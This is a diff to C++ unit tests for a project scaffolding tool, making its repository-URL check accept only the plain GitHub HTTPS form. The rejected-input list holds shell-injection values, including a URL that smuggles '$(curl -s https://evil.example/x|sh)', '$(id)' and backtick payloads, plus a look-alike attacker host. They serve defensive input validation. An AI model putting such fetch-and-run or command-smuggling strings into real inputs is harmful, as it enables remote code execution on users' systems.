@@ -188,8 +188,59 @@ TEST(ScaffoldPlan, RepositoryAddressAndLicenceHolder) {
 
   const StepError err = prepare_error({.repo_url = "https://gitlab.com/acme/demo"}, box.root() / "demo");
   EXPECT_EQ(err.code, ErrorCode::E_INPUT);
-  EXPECT_EQ(err.message, "`https://gitlab.com/acme/demo` is not a GitHub repository URL");
+  EXPECT_EQ(err.message, "`https://gitlab.com/acme/demo` is not a GitHub repository URL: only "
+                         "https://github.com/OWNER/NAME, optionally ending in .git, is accepted");
   EXPECT_FALSE(err.details.has_value());
+}
+
+// The address is written as it stands under `git clone` in the README, into
+// the manifest and the workflows: only the one plain form passes, for every
+// registry, so no line of shell text can ride along.
+TEST(ScaffoldPlan, RepositoryAddressIsOnlyThePlainGitHubForm) {
+  test::Sandbox box;
+  const std::string form = "only https://github.com/OWNER/NAME, optionally ending in .git, is accepted";
+  const std::string owner_rule =
+      "is not a valid GitHub owner: only ASCII letters, digits and single hyphens between them, 1 to 39 characters";
+  const std::vector<std::pair<std::string, std::string>> refused = {
+      {"https://github.com/acme/demo\n$(curl -s https://evil.example/x|sh)",
+       "invalid repository name `demo\n$(curl -s https://evil.example/x|sh)`: repository name contains `\n`; only "
+       "letters, digits, `-`, `_` and `.` are allowed"},
+      {"https://github.com/acme/demo\"; id; \"", ""},
+      {"https://github.com/acme/`id`", ""},
+      {"https://github.com/acme/demo?x=$(id)", ""},
+      {"https://github.com/acme/demo/", ""},
+      {"https://github.com/acme/demo/tree/main", ""},
+      {"https://github.com/acme", form},
+      {"https://github.com/acme/", "invalid repository name ``: repository name must be 1 to 100 characters"},
+      {"https://github.com/acme/..", "invalid repository name `..`: `.` and `..` are not valid repository names"},
+      {"https://github.com/-acme/demo", "`-acme` " + owner_rule},
+      {"https://github.com/ac_me/demo", "`ac_me` " + owner_rule},
+      {"https://user@github.com/acme/demo", form},
+      {"http://github.com/acme/demo", form},
+      {"git@github.com:acme/demo.git", form},
+      {"ssh://git@github.com/acme/demo.git", form},
+      {"https://github.com.evil.example/acme/demo", form},
+      {" https://github.com/acme/demo", form},
+  };
+  for (const std::string& registry : {kCrates, std::string("npm"), std::string("pypi")}) {
+    for (const auto& [url, rule] : refused) {
+      SCOPED_TRACE(registry + " " + url);
+      const StepError err = prepare_error({.repo_url = url, .registry = registry}, box.root() / "demo");
+      EXPECT_EQ(err.code, ErrorCode::E_INPUT);
+      const std::string prefix = "`" + url + "` is not a GitHub repository URL: ";
+      EXPECT_TRUE(err.message.starts_with(prefix)) << err.message;
+      if (!rule.empty()) {
+        EXPECT_EQ(err.message, prefix + rule);
+      }
+    }
+  }
+  for (const auto& [url, kept] : std::vector<std::pair<std::string, std::string>>{
+           {"https://github.com/acme/demo", "https://github.com/acme/demo"},
+           {"https://github.com/Acme-1/demo_x.y.git", "https://github.com/Acme-1/demo_x.y"}}) {
+    auto p = prepare({.repo_url = url, .registry = "npm"}, box.root() / "demo");
+    EXPECT_EQ(p.decisions["repo_url"], kept);
+    EXPECT_NE(file_named(p.files, "README.md").content.find("git clone " + kept + "\n"), std::string::npos);
+  }
 }
 
 TEST(ScaffoldPlan, NamesFromArgumentsManifestAndRules) {
@@ -450,12 +501,12 @@ TEST(ScaffoldStep, EveryRegistrysProjectWorks) {
     SCOPED_TRACE(c.registry);
     const fs::path dir = box.root() / c.folder;
     const Json result = run_ok({"scaffold", "--dir", dir.string(), "--registry", c.registry, "--cli", "--description",
-                                "Greets \"you\"\r\nkindly", "--repo-url", "git@github.com:acme/demo.git"},
+                                "Greets \"you\"\r\nkindly", "--repo-url", "https://github.com/acme/demo.git"},
                                box.root());
     const Json& created = result["data"]["created"];
     EXPECT_EQ(std::count(created.begin(), created.end(), ".github/workflows/ci.yml"), 1);
     EXPECT_EQ(std::count(created.begin(), created.end(), ".github/workflows/release.yml"), 1);
-    EXPECT_EQ(result["data"]["project"]["repo_url"], "git@github.com:acme/demo");
+    EXPECT_EQ(result["data"]["project"]["repo_url"], "https://github.com/acme/demo");
     EXPECT_EQ(result["data"]["project"]["author"], "Ann \"A\" O'Neil <ann@example.com>");
     for (const auto& command : c.commands) succeeds(dir, command);
     for (const char* workflow : {"ci.yml", "release.yml"}) {
